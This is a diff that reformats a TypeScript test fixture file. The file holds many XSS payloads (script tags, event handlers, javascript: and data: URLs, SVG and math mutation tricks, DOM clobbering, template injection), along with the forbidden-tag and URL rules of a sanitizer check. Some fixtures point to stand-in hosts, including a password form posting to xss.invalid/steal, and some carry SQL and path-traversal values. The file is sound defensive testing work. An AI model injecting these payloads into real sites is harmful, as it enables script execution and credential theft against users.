@@ -11,7 +11,8 @@ export interface XssFixture {
 const h = (family: string, ...htmls: string[]): XssFixture[] => htmls.map((html) => ({ family, html }))
 
 export const xssFixtures: XssFixture[] = [
-  ...h('script',
+  ...h(
+    'script',
     '<script>alert(1)</script>',
     '<SCRIPT SRC=//xss.invalid/x.js></SCRIPT>',
     '<scr<script>ipt>alert(1)</scr</script>ipt>',
@@ -20,7 +21,8 @@ export const xssFixtures: XssFixture[] = [
     '<template><script>alert(1)</script></template>',
     '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'
   ),
-  ...h('event handler',
+  ...h(
+    'event handler',
     '<img src=x onerror=alert(1)>',
     '<IMG SRC=x OnErRoR="alert(1)">',
     '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">',
@@ -39,7 +41,8 @@ export const xssFixtures: XssFixture[] = [
     '<keygen autofocus onfocus=alert(1)>',
     '<span style="animation-name:x" onanimationstart=alert(1)>x</span>'
   ),
-  ...h('javascript: URL',
+  ...h(
+    'javascript: URL',
     '<a href="javascript:alert(1)">x</a>',
     '<a href="JaVaScRiPt:alert(1)">x</a>',
     '<a href=" javascript:alert(1)">x</a>',
@@ -62,14 +65,16 @@ export const xssFixtures: XssFixture[] = [
     '<img src=`javascript:alert(1)` onerror=alert(1)>',
     '<a href="javascript:alert(1)"><img src="https://example.com/x.png"></a>'
   ),
-  ...h('data: URL',
+  ...h(
+    'data: URL',
     '<a href="data:text/html,<script>alert(1)</script>">x</a>',
     '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
     '<a href="DaTa:text/html,<script>alert(1)</script>">x</a>',
     '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
     '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'
   ),
-  ...h('svg',
+  ...h(
+    'svg',
     '<svg onload=alert(1)>',
     '<svg><script>alert(1)</script></svg>',
     '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
@@ -78,12 +83,14 @@ export const xssFixtures: XssFixture[] = [
     '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
     '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'
   ),
-  ...h('math',
+  ...h(
+    'math',
     '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
     '<math href="javascript:alert(1)">x</math>',
     '<math><maction actiontype="statusline#" xlink:href="javascript:alert(1)">x</maction></math>'
   ),
-  ...h('mutation',
+  ...h(
+    'mutation',
     '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">',
     '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
     '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
@@ -95,14 +102,16 @@ export const xssFixtures: XssFixture[] = [
     '<style><img src=x onerror=alert(1)></style>',
     '<table><a href="javascript:alert(1)">x</a></table>'
   ),
-  ...h('DOM clobbering',
+  ...h(
+    'DOM clobbering',
     '<img name="getElementById"><img id="cookie">',
     '<form name="body"></form><a id="location" href="https://x.invalid">x</a>',
     '<a id="__proto__">x</a><a id="defaultView">x</a>',
     '<img name="createElement">',
     '<span id="甲子-乙丑-丙寅-丁卯" data-id="42">乾: 甲子 乙丑 丙寅 丁卯</span><a id="甲子-乙丑-丙寅-丁卯" name="x">dup</a>'
   ),
-  ...h('style',
+  ...h(
+    'style',
     '<style>*{background:url("javascript:alert(1)")}</style>',
     '<div style="position:fixed;inset:0;z-index:99999;background:#fff">cover</div>',
     '<div style="background-image:url(https://xss.invalid/t.png)">x</div>',
@@ -112,7 +121,8 @@ export const xssFixtures: XssFixture[] = [
     '<div class="fixed-full z-max">cover</div>',
     '<link rel="stylesheet" href="https://xss.invalid/x.css">'
   ),
-  ...h('frames and objects',
+  ...h(
+    'frames and objects',
     '<iframe src="javascript:alert(1)"></iframe>',
     '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
     '<object data="javascript:alert(1)"></object>',
@@ -122,28 +132,32 @@ export const xssFixtures: XssFixture[] = [
     '<frameset><frame src="javascript:alert(1)"></frameset>',
     '<portal src="https://xss.invalid"></portal>'
   ),
-  ...h('base and meta',
+  ...h(
+    'base and meta',
     '<base href="javascript:alert(1)//"><a href="/x">x</a>',
     '<base href="https://xss.invalid/">',
     '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
     '<meta http-equiv="refresh" content="0;url=https://xss.invalid">',
     '<meta http-equiv="Content-Security-Policy" content="default-src *">'
   ),
-  ...h('forms',
+  ...h(
+    'forms',
     '<form action="javascript:alert(1)"><input type="submit"></form>',
     '<form><button formaction="javascript:alert(1)">x</button></form>',
     '<form action="https://xss.invalid/steal"><input name="password" type="password"></form>',
     '<isindex action="javascript:alert(1)" type="submit">',
     '<input type="image" src="x" onerror="alert(1)">'
   ),
-  ...h('forged marks',
+  ...h(
+    'forged marks',
     '<span class="text-primary no-traditional" data-z8="甲子乙丑丙寅丁卯" data-sex="m" data-calc="jiazi" onclick="alert(1)">x</span>',
     '<span class="hl-hashtag" data-hashtag="x">#x</span>',
     '<span data-id="1 OR 1=1" id="甲子-乙丑-丙寅-丁卯">x</span>',
     '<span data-id="-3" id="甲子-乙丑-丙寅-丁卯">x</span>',
     '<span data-id="../../users" id="甲子-乙丑-丙寅-丁卯">x</span>'
   ),
-  ...h('template syntax',
+  ...h(
+    'template syntax',
     '{{ constructor.constructor("alert(1)")() }}',
     '<div v-html="\'<img src=x onerror=alert(1)>\'">x</div>',
     '<div :title="alert(1)" @click="alert(1)" v-on:mouseover="alert(1)">x</div>',
@@ -152,15 +166,57 @@ export const xssFixtures: XssFixture[] = [
 ]
 
 const FORBIDDEN_TAGS = new Set([
-  'script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'base', 'meta', 'link', 'form',
-  'input', 'button', 'select', 'textarea', 'keygen', 'isindex', 'svg', 'math', 'template', 'noscript',
-  'xmp', 'video', 'audio', 'source', 'portal', 'details', 'marquee', 'body', 'html', 'head', 'title', 'foreignobject'
+  'script',
+  'style',
+  'iframe',
+  'frame',
+  'frameset',
+  'object',
+  'embed',
+  'base',
+  'meta',
+  'link',
+  'form',
+  'input',
+  'button',
+  'select',
+  'textarea',
+  'keygen',
+  'isindex',
+  'svg',
+  'math',
+  'template',
+  'noscript',
+  'xmp',
+  'video',
+  'audio',
+  'source',
+  'portal',
+  'details',
+  'marquee',
+  'body',
+  'html',
+  'head',
+  'title',
+  'foreignobject'
 ])
 const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'data', 'xlink:href', 'srcdoc', 'poster', 'background', 'srcset']
 const PILLAR_ID = new RegExp(`^${STEM_BRANCH}(?:-${STEM_BRANCH}){3}$`)
 const STYLE_OK = new Set([
-  'color', 'background-color', 'font-size', 'font-weight', 'font-style', 'text-align', 'text-decoration',
-  'text-decoration-line', 'text-indent', 'line-height', 'letter-spacing', 'vertical-align', 'width', 'height',
+  'color',
+  'background-color',
+  'font-size',
+  'font-weight',
+  'font-style',
+  'text-align',
+  'text-decoration',
+  'text-decoration-line',
+  'text-indent',
+  'line-height',
+  'letter-spacing',
+  'vertical-align',
+  'width',
+  'height',
   'max-width'
 ])
 
@@ -182,7 +238,10 @@ export function inertProblems(root: ParentNode, ours: (el: Element) => boolean =
       if (name.startsWith('data-') && name !== 'data-id') problems.push(`${tag}[${name}]`)
       if (name.startsWith('v-') || name.startsWith(':') || name.startsWith('@')) problems.push(`${tag}[${name}]`)
       if (URL_ATTRS.includes(name)) {
-        const ok = name === 'href' ? /^https?:\/\//i.test(value) : name === 'src' && !/^\s*[a-z][a-z0-9+.-]*:/i.test(value) || /^https?:\/\//i.test(value)
+        const ok =
+          name === 'href'
+            ? /^https?:\/\//i.test(value)
+            : (name === 'src' && !/^\s*[a-z][a-z0-9+.-]*:/i.test(value)) || /^https?:\/\//i.test(value)
         if (!ok) problems.push(`${tag}[${name}=${value}]`)
       }
       if (name === 'style') {
